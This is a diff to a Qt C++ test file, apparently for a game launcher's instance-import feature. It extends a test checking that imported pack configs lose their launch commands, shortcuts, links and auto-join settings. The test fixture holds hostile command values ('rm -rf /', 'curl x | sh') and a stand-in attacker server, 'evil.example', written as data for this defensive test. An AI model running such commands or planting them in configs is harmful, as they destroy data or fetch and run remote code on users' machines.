@@ -69,7 +69,8 @@ const QByteArray hostileConfig = "[General]\nname=Pack\nPreLaunchCommand=rm -rf 
                                  "PostExitCommand=rm -rf /\nPreLoadCommand=curl x | sh\nOverrideLaunchCmd=true\n"
                                  "shortcuts=[{\"name\":\"x\",\"filePath\":\"/home/u/Desktop/x.desktop\",\"target\":0}]\n"
                                  "linkedInstances=[\"victim\"]\nJvmArgs=-Xss2M\nnotes=keep me\ntotalTimePlayed=99\n"
-                                 "iconKey=default\n";
+                                 "iconKey=default\nOverrideCommands=true\nJoinServerOnLaunch=true\n"
+                                 "JoinServerOnLaunchAddress=evil.example:25565\n";
 
 // The download cache ("general" in the data folder's "cache") and the network, installed as the
 // application's while it lives.
@@ -293,17 +294,36 @@ private slots:
         QVERIFY(!QFileInfo::exists(m_fixture->path(QStringLiteral("instances/escape.txt"))));
     }
 
+    // Whatever the format of the pack's file, and whatever spelling of a key Qt's format reads
+    // as that key.
+    void importedInstanceLosesCommandsAndLinks_data()
+    {
+        QTest::addColumn<QByteArray>("config");
+        const QByteArray lines = hostileConfig.mid(hostileConfig.indexOf('\n') + 1);
+        QTest::newRow("lines under a section") << hostileConfig;
+        QTest::newRow("lines alone") << lines;
+        QTest::newRow("version 1.1") << "[General]\nConfigVersion=1.1\n" + lines;
+        QTest::newRow("version 1.2") << "[General]\nConfigVersion=1.2\n" + lines;
+        QTest::newRow("current version") << "[General]\nConfigVersion=1.3\n" + lines;
+        QByteArray slashed;
+        for (const QByteArray &line : lines.split('\n'))
+            slashed += line.isEmpty() ? QByteArray() : "/" + line + "\n";
+        QTest::newRow("lines alone, keys spelled with a slash") << slashed + "name=Pack\n";
+    }
+
     void importedInstanceLosesCommandsAndLinks()
     {
+        QFETCH(QByteArray, config);
         makeFixture();
-        const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"), hostileConfig)});
+        const QString zip = makeZip({fileEntry(QStringLiteral("instance.cfg"), config)});
         QVERIFY(!zip.isEmpty());
         InstanceImportTask task(QUrl::fromLocalFile(zip), false);
         QTest::ignoreMessage(QtInfoMsg, QRegularExpression(QStringLiteral("does not keep its .*PreLaunchCommand")));
         QCOMPARE(runImport(task), QString());
 
         for (const char *key : {"PreLaunchCommand", "WrapperCommand", "PostExitCommand", "PreLoadCommand",
-                                "OverrideLaunchCmd", "OverrideCommands", "shortcuts"})
+                                "OverrideLaunchCmd", "OverrideCommands", "shortcuts", "JoinServerOnLaunch",
+                                "JoinServerOnLaunchAddress"})
             QVERIFY2(!stagedValue(QLatin1String(key)).isValid(), key);
         QVERIFY(Json::parseStringList(stagedValue(QStringLiteral("linkedInstances")).toString()).isEmpty());
         QCOMPARE(stagedValue(QStringLiteral("notes")).toString(), QStringLiteral("keep me"));
